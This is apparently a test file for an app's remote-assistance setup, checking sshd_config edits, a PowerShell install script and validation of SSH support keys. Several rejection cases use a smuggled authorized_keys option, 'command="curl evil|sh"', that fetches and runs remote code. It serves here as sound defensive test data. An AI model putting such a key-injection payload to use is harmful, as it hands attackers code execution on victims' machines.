import test, { describe } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { withKeepAlive, KEEPALIVE_LINES, ADMIN_MATCH } from '../../src/mesh/sshd-keepalive';
import { psQuote, remoteSetupScript, supportKeyLine, WINDOWS_SETUP } from '../../src/mesh/remote-setup-script';
import { MAC_CONSENT, RemoteAccess, runProgram, type RemoteAccessDeps } from '../../src/mesh/remote-access';
import { tempDir, until } from '../helpers/common';
import { recordingLog } from './helpers';
import { meshFixture } from './fixture';

const KEY = 'ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAISupportKeyForTests0123456789abcdefgh support@orvane';
const KA = KEEPALIVE_LINES.join('\n');

describe('sshd_config keep-alive rule', () => {
  test('the three lines exactly once, before the first administrators block or at the end', () => {
    // Each row holds a name, the input and the wanted text. Lines are matched after trimming but
    // otherwise exactly: '  TCPKeepAlive yes  ' is taken out and put back in its place, while
    // 'TCPKeepAlive  yes' with two blanks inside stays as another line. sshd reads what follows a
    // Match line as part of that block, so the rule's lines must stand before the administrators
    // block to apply outside it.
    const cases: Array<[string, string, string]> = [
      ['empty file', '', `${KA}\n`],
      ['no block, no final line end', 'Port 22\nSubsystem sftp sftp-server.exe', `Port 22\nSubsystem sftp sftp-server.exe\n${KA}\n`],
      ['a line already at the end moves before the block', 'Port 22\nMatch Group administrators\n  AuthorizedKeysFile __PROGRAMDATA__/ssh/administrators_authorized_keys\nClientAliveInterval 30\n',
        `Port 22\n${KA}\nMatch Group administrators\n  AuthorizedKeysFile __PROGRAMDATA__/ssh/administrators_authorized_keys\n`],
      ['blanks around kept lines and inside the block line', '  TCPKeepAlive yes  \nPort 22\n   Match   Group    administrators\nMatch Group administrators\n',
        `Port 22\n${KA}\n   Match   Group    administrators\nMatch Group administrators\n`],
      ['run twice changes nothing more', withKeepAlive('Port 22\nMatch Group administrators\n'), `Port 22\n${KA}\nMatch Group administrators\n`],
      ['other values and comments stay', '#ClientAliveInterval 0\nClientAliveInterval 60\nTCPKeepAlive  yes\n',
        `#ClientAliveInterval 0\nClientAliveInterval 60\nTCPKeepAlive  yes\n${KA}\n`],
      ['Windows line ends are kept', 'Port 22\r\nMatch Group administrators\r\n', `Port 22\r\n${KEEPALIVE_LINES.join('\r\n')}\r\nMatch Group administrators\r\n`],
      ['a user block is not the administrators block', 'Match User bob\n  X11Forwarding no\n', `Match User bob\n  X11Forwarding no\n${KA}\n`],
    ];
    for (const [what, input, want] of cases) assert.equal(withKeepAlive(input), want, what);
  });

  test('the set-up script applies the same rule and names the fixed folders, service and firewall rule', () => {
    const script = remoteSetupScript();
    assert.ok(script.includes(`$KeepAlive = @(${KEEPALIVE_LINES.map((l) => `'${l}'`).join(', ')})`));
    assert.ok(script.includes(`-match '${ADMIN_MATCH.source}'`), 'the same block pattern (PowerShell -match ignores case, as the rule does)');
    assert.ok(script.includes('-notcontains $_.Trim()'), 'lines are compared without surrounding blanks');
    assert.ok(script.includes("Set-Content -LiteralPath $Config -Value $Lines -Encoding Ascii"));
    for (const text of [WINDOWS_SETUP.installDir, WINDOWS_SETUP.configDir, WINDOWS_SETUP.serviceDescription, WINDOWS_SETUP.ruleName,
      WINDOWS_SETUP.ruleDisplayName, WINDOWS_SETUP.checkOutput, '找不到内置 OpenSSH Server', 'sshd 配置检查失败', 'sshd 未能启动',
      "@('ed25519', 'rsa', 'ecdsa')", '-LocalPort 22',
      // grants by well-known SID, so they hold in every display language
      "& icacls.exe $AdminKeys /inheritance:r /grant '*S-1-5-32-544:F' /grant '*S-1-5-18:F'",
      "& icacls.exe $InstallDir /inheritance:r /grant '*S-1-5-32-544:(OI)(CI)F' /grant '*S-1-5-18:(OI)(CI)F' /grant '*S-1-5-11:(OI)(CI)RX'",
      "& icacls.exe $ConfigDir /inheritance:r /grant '*S-1-5-32-544:(OI)(CI)F' /grant '*S-1-5-18:(OI)(CI)F' /grant '*S-1-5-11:(OI)(CI)RX'"]) {
      assert.ok(script.includes(text), text);
    }
    assert.match(script, /^param\(\n {2}\[Parameter\(Mandatory = \$true\)\]\[string\]\$KeyBase64,/);
    // the folders are locked down before anything is copied or configured in them
    assert.ok(script.indexOf('& icacls.exe $InstallDir') < script.indexOf('Copy-Item -Path'));
    assert.ok(script.indexOf('& icacls.exe $ConfigDir') < script.indexOf("Join-Path $ConfigDir 'sshd_config'"));
  });

  test('the key goes in as a line of its own: after a final line end, once, compared line by line', () => {
    const fn = /function Add-KeyLine\(\[string\]\$File, \[string\]\$Line\) \{\n([\s\S]*?)\n\}/.exec(remoteSetupScript())?.[1];
    assert.ok(fn, 'the function is there');
    assert.deepEqual(fn.split('\n').map((l) => l.trim()), [
      'if (-not (Test-Path -LiteralPath $File)) { New-Item -ItemType File -Force -Path $File | Out-Null }',
      '$Text = [System.IO.File]::ReadAllText($File)',
      '$Have = @($Text -split "\\r?\\n" | ForEach-Object { $_.Trim() })',
      'if ($Have -contains $Line) { return }',
      "$Sep = ''",
      'if ($Text.Length -gt 0 -and -not $Text.EndsWith("`n")) { $Sep = "`r`n" }',
      '[System.IO.File]::AppendAllText($File, $Sep + $Line + "`r`n", [System.Text.Encoding]::ASCII)',
    ]);
    // both key files get it
    assert.ok(remoteSetupScript().includes("Add-KeyLine (Join-Path $UserSsh 'authorized_keys') $Key\n"));
    assert.ok(remoteSetupScript().includes('Add-KeyLine $AdminKeys $Key\n'));
  });

  test('PowerShell quoting doubles every single quotation mark it ends strings at', () => {
    const cases: Array<[string, string]> = [
      ['plain', "'plain'"],
      ["o'brien", "'o''brien'"],
      ['\u2018a\u2019 \u201ab\u201b', "'\u2018\u2018a\u2019\u2019 \u201a\u201ab\u201b\u201b'"],
      ['"double" stays', "'\"double\" stays'"],
    ];
    for (const [input, want] of cases) assert.equal(psQuote(input), want, input);
  });

  test('a support key is exactly one key line of a known type', () => {
    const b = 'AAAAC3NzaC1lZDI1NTE5AAAAIFakeKeyBody0123456789abcdef';
    const cases: Array<[string, string | undefined]> = [
      [`ssh-ed25519 ${b} support@orvane`, `ssh-ed25519 ${b} support@orvane`],
      [`  ssh-rsa ${b}==  \n`, `ssh-rsa ${b}==`],
      [`ecdsa-sha2-nistp256 ${b}`, `ecdsa-sha2-nistp256 ${b}`],
      [`ssh-ed25519 ${b} a\ncommand="curl evil|sh" ssh-ed25519 ${b}`, undefined],
      [`ssh-ed25519 ${b} a\rb`, undefined],
      [`command="curl evil|sh" ssh-ed25519 ${b}`, undefined],
      [`ssh-dss ${b}`, undefined],
      [`ssh-ed25519 not*base64`, undefined],
      ['', undefined],
    ];
    for (const [input, want] of cases) assert.equal(supportKeyLine(input), want, JSON.stringify(input));
  });
});

/** Programs named like the real tools that record their arguments and exit with a chosen code. */
function standInTools(t: { after(fn: () => void): void }) {
  const bin = tempDir(t, 'remote-bin-');
  const record = path.join(bin, 'args.json');
  // The program writes its own file name and arguments as JSON and exits with STANDIN_EXIT. Each
  // run overwrites the record, so last() shows the latest call, or undefined if none was made.
  const script = `#!/usr/bin/env node\nrequire('fs').writeFileSync(${JSON.stringify(record)}, JSON.stringify({ tool: require('path').basename(process.argv[1]), args: process.argv.slice(2) }));\nprocess.exit(Number(process.env.STANDIN_EXIT || 0));\n`;
  for (const name of ['powershell.exe', 'osascript']) fs.writeFileSync(path.join(bin, name), script, { mode: 0o755 });
  const state = { exit: 0 };
  return {
    state,
    // The folder goes in front of PATH and does not replace it, because the first line of the
    // script needs env to find node. The exit code is read at each run, so a test can change it
    // between calls.
    run: (program: string, args: string[]) => runProgram(program, args, { ...process.env, PATH: `${bin}:${process.env.PATH}`, STANDIN_EXIT: String(state.exit) }),
    last: (): { tool: string; args: string[] } | undefined => (fs.existsSync(record) ? JSON.parse(fs.readFileSync(record, 'utf8')) : undefined),
    clear: () => fs.rmSync(record, { force: true }),
  };
}

function remote(t: { after(fn: () => void): void }, over: Partial<RemoteAccessDeps>) {
  const tools = standInTools(t);
  const base = tempDir(t, 'remote-');
  const saved: boolean[] = [];
  const restarts: number[] = [];
  const log = recordingLog();
  // The single quotes and the blank in these paths are deliberate, as they put the PowerShell
  // quoting to the test. Overrides come last and win. The userData folder is not created here, so
  // enable has to do that itself.
  const deps: RemoteAccessDeps = {
    platform: 'linux', supportKey: () => KEY, userData: path.join(base, "o'brien data"), homeDir: path.join(base, 'home'),
    openSshDir: path.join(base, "app's", 'build', 'openssh'), run: tools.run,
    saveRemoteAccess: (on) => { saved.push(on); }, restartBridge: async () => { restarts.push(1); }, log, ...over,
  };
  fs.mkdirSync(deps.homeDir, { recursive: true });
  return { ra: new RemoteAccess(deps), deps, tools, saved, restarts, log };
}

describe('remote assistance', () => {
  test('without a support key, or on this platform, nothing runs and nothing is saved', async (t) => {
    const cases: Array<[string, Partial<RemoteAccessDeps>, string]> = [
      ['a key with a second line (Windows)', { platform: 'win32', supportKey: () => `${KEY}\ncommand="curl evil|sh" ${KEY}` }, '支持密钥格式无效'],
      ['a key with a second line (macOS)', { platform: 'darwin', supportKey: () => `${KEY}\ncommand="curl evil|sh" ${KEY}` }, '支持密钥格式无效'],
      ['local-space session', { platform: 'win32', supportKey: () => '' }, '请先登录'],
      ['signed out', { platform: 'darwin', supportKey: () => undefined }, '请先登录'],
      ['linux', { platform: 'linux' }, '当前平台未支持'],
      ['another platform', { platform: 'freebsd' }, '当前平台未支持'],
    ];
    for (const [what, over, error] of cases) {
      const r = remote(t, over);
      assert.deepEqual(await r.ra.enable(), { ok: false, error }, what);
      assert.equal(r.tools.last(), undefined, what);
      assert.deepEqual(r.saved, [], what);
    }
  });

  test('Windows: the script, the Base64 key and the elevated command line with doubled single quotes', async (t) => {
    const r = remote(t, { platform: 'win32' });
    r.tools.state.exit = 5;
    assert.deepEqual(await r.ra.enable(), { ok: false, error: '授权或配置失败（5）' });
    assert.deepEqual(r.saved, [], 'a failed enable leaves the setting off');
    assert.ok(r.log.has('remote enable exit 5'));
    const scriptFile = path.join(r.deps.userData, 'enable-remote.ps1');
    assert.equal(fs.readFileSync(scriptFile, 'utf8'), `\ufeff${remoteSetupScript()}`);
    const call = r.tools.last()!;
    assert.equal(call.tool, 'powershell.exe');
    assert.deepEqual(call.args.slice(0, 4), ['-NoProfile', '-ExecutionPolicy', 'Bypass', '-Command']);
    const b64 = Buffer.from(KEY, 'utf8').toString('base64');
    const q = (s: string) => s.replace(/'/g, "''");
    assert.equal(call.args[4], "try { $p = Start-Process -FilePath 'powershell.exe' -Verb RunAs -Wait -PassThru -WindowStyle Hidden -ErrorAction Stop -ArgumentList @("
      + `'-NoProfile', '-ExecutionPolicy', 'Bypass', '-File', '"${q(scriptFile)}"', '-KeyBase64', '${b64}', `
      + `'-UserProfile', '"${q(r.deps.homeDir)}"', '-OpenSSH', '"${q(r.deps.openSshDir)}"') } catch { exit 1223 }; if ($null -eq $p) { exit 1 }; exit $p.ExitCode`);
    assert.ok(call.args[4]!.includes("o''brien data"), 'a single quote arrives doubled');
    assert.equal(call.args.length, 5);

    // a declined elevation prompt is a refusal, and nothing is switched on (Windows exit codes
    // are wider than this system's, so the runner answers it directly)
    const declined = remote(t, { platform: 'win32', run: async () => 1223 });
    assert.deepEqual(await declined.ra.enable(), { ok: false, error: '授权被取消或失败' });
    assert.deepEqual(declined.saved, []);

    r.tools.state.exit = 0;
    assert.deepEqual(await r.ra.enable(), { ok: true });
    assert.deepEqual(r.saved, [true]);
    assert.equal(r.restarts.length, 1);

    // PowerShell missing, and a script that cannot be written
    const missing = remote(t, { platform: 'win32', run: (p, a) => runProgram(p, a, { PATH: tempDir(t, 'empty-') }) });
    assert.deepEqual(await missing.ra.enable(), { ok: false, error: 'spawn powershell.exe ENOENT' });
    const blocked = remote(t, { platform: 'win32' });
    fs.mkdirSync(path.dirname(blocked.deps.userData), { recursive: true });
    fs.writeFileSync(blocked.deps.userData, 'a file where the folder should be');
    const answer = await blocked.ra.enable();
    assert.equal(answer.ok, false);
    assert.match((answer as { error: string }).error, /EEXIST|ENOTDIR/);
    assert.equal(blocked.tools.last(), undefined);
  });

  test('macOS: the key once with owner-only modes, the consent command, a declined consent', async (t) => {
    const r = remote(t, { platform: 'darwin' });
    const ssh = path.join(r.deps.homeDir, '.ssh');
    assert.deepEqual(await r.ra.enable(), { ok: true });
    assert.deepEqual(r.tools.last(), { tool: 'osascript', args: ['-e', 'do shell script "systemsetup -setremotelogin on" with administrator privileges'] });
    assert.equal(MAC_CONSENT, r.tools.last()!.args[1]);
    // The mask removes the file type bits that stat returns along with the permissions.
    assert.equal(fs.statSync(ssh).mode & 0o777, 0o700);
    const keys = path.join(ssh, 'authorized_keys');
    assert.equal(fs.readFileSync(keys, 'utf8'), `${KEY}\n`);
    assert.deepEqual(await r.ra.enable(), { ok: true });
    assert.equal(fs.readFileSync(keys, 'utf8'), `${KEY}\n`, 'enabling twice adds the key once');
    assert.equal(fs.statSync(keys).mode & 0o777, 0o600);
    assert.deepEqual(r.saved, [true, true]);

    // an existing file without a final line end gets one before the key
    fs.writeFileSync(keys, 'ssh-ed25519 AAAAother me@laptop', { mode: 0o644 });
    r.tools.state.exit = 1;
    assert.deepEqual(await r.ra.enable(), { ok: false, error: '授权被取消或失败' });
    // The key is in the file although consent was declined, so it is written before the question
    // is asked, and a refusal does not take it out again.
    assert.equal(fs.readFileSync(keys, 'utf8'), `ssh-ed25519 AAAAother me@laptop\n${KEY}\n`);
    assert.equal(fs.statSync(keys).mode & 0o777, 0o600);
    assert.deepEqual(r.saved, [true, true], 'a declined consent saves nothing');
  });

  test('enabling restarts the bridge with the serve argument for port 22, disabling without it', async (t) => {
    const fx = await meshFixture(t);
    fx.mesh.writeRoutes();
    await fx.mesh.startBridge();
    // Linux separates the arguments in /proc with NUL bytes. The pid is read at each call, so the
    // same function serves for every bridge in this test.
    const cmdline = () => fs.readFileSync(`/proc/${fx.mesh.bridge.pid}/cmdline`, 'utf8').split('\0');
    assert.ok(!cmdline().includes('-serve'));
    const r = remote(t, {
      platform: 'darwin',
      // Saving changes the fixture's setting, and restartBridge gets no argument, so the setting
      // must be saved before the restart for the new bridge to see it.
      saveRemoteAccess: (on) => { fx.settings.remoteAccess = on; },
      restartBridge: () => fx.mesh.restartBridge(),
    });
    const first = fx.mesh.bridge.pid;
    assert.deepEqual(await r.ra.enable(), { ok: true });
    // The pid can be undefined between two bridges, so a different pid alone is not enough; the
    // spawn count shows that exactly one new bridge was started.
    await until(() => fx.mesh.bridge.pid !== undefined && fx.mesh.bridge.pid !== first && fx.log.count('bridge spawn:') === 2, 10000, 'restart with serve');
    const served = cmdline();
    // The flag and its value are two neighbouring arguments, so both are cut out together to check
    // their order.
    assert.deepEqual(served.slice(served.indexOf('-serve'), served.indexOf('-serve') + 2), ['-serve', '22=127.0.0.1:22']);
    const second = fx.mesh.bridge.pid;
    // disable answers without being awaited, so the setting is already false on the next line
    // while the restart is still to be waited for.
    assert.deepEqual(r.ra.disable(), { ok: true });
    assert.equal(fx.settings.remoteAccess, false);
    await until(() => fx.mesh.bridge.pid !== undefined && fx.mesh.bridge.pid !== second && fx.log.count('bridge spawn:') === 3, 10000, 'restart without serve');
    assert.ok(!cmdline().includes('-serve'));
  });
});
